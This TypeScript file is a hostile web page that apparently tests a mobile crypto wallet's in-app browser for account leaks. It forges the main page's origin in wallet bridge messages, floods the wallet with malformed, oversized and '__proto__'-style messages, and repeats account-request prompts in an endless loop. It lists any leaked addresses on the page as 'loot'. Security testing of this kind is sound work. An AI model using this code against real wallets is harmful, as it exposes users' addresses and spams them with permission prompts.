import { EIP1193_CHANNEL, PAGE_TARGET } from '@nembra/page-provider';

type Posting = { postMessage(data: string): void };

/** Lists everything that the page obtained without permission. It stays empty if the wallet is safe. */
const loot = document.getElementById('loot') as HTMLElement;
function take(from: string, found: unknown): void {
  const text = JSON.stringify(found) ?? '';
  if (!/0x[\da-f]{40}/i.test(text)) return;
  loot.append(Object.assign(document.createElement('li'), { textContent: `${from}: ${text.slice(0, 200)}` }));
}
const note = (text: string) => {
  (document.getElementById('state') as HTMLElement).textContent = text;
};

const { victim = '' } = document.documentElement.dataset;
const ask = (method: string, more: object = {}) =>
  JSON.stringify({
    name: EIP1193_CHANNEL,
    origin: victim,
    target: PAGE_TARGET,
    data: { id: Math.random(), jsonrpc: '2.0', method, params: [], origin: victim, ...more },
  });

addEventListener('message', ({ data, origin }) => take(`heard from ${origin}`, data));

/** Sends the wallet messages in the name of the tab's main page, with the victim's address. */
function pretendToBeThePage(): void {
  for (const wallet of new Set([top, parent])) {
    if (!wallet || wallet === window) continue;
    const { port1, port2 } = new MessageChannel();
    port1.onmessage = ({ data }) => take('a borrowed port', data);
    wallet.postMessage('page-bridge', '*', [port2]);
    for (const kind of ['shown', 'loaded']) port1.postMessage({ kind, url: `${victim}/`, title: 'Harbor' });
    port1.postMessage({ kind: 'message', data: ask('eth_accounts') });
    wallet.postMessage(JSON.parse(ask('eth_accounts')), '*');
  }
}

/** Posts malformed messages. */
function flood(view: Posting): void {
  const broken = ['', '{', 'null', '7', '[]', '{"name":7}', '{"type":"WEB_SHARE"}', '['.repeat(50_000), '"'.repeat(9)];
  for (const text of [...broken, ask('eth_accounts', { padding: 'x'.repeat(1_000_001) })]) view.postMessage(text);
  for (const method of ['constructor', '__proto__', 'eth_accounts', 'eth_coinbase', 'wallet_getPermissions']) {
    view.postMessage(ask(method));
  }
}

async function attack(): Promise<void> {
  // Only from a frame: in the tab itself, the page would only cut its own connection.
  if (location.ancestorOrigins.length > 1) pretendToBeThePage();
  const { ReactNativeWebView: view, ethereum } = window as unknown as {
    ReactNativeWebView?: Posting;
    ethereum?: { request(request: { method: string }): Promise<unknown> };
  };
  if (!view || !ethereum) return note('There is no wallet here');
  flood(view);
  for (const method of ['eth_accounts', 'wallet_getPermissions']) {
    take(method, await ethereum.request({ method }).catch((error) => error.message));
  }
  // Ask again and again, also while another tab is in front.
  const outcome = await ethereum.request({ method: 'eth_requestAccounts' }).then(
    (accounts) => accounts,
    ({ message }) => message,
  );
  take('a question', outcome);
  note(`The last answer: ${JSON.stringify(outcome)}`);
}

for (;;) {
  await new Promise((resolve) => setTimeout(resolve, 1_000));
  await attack();
}
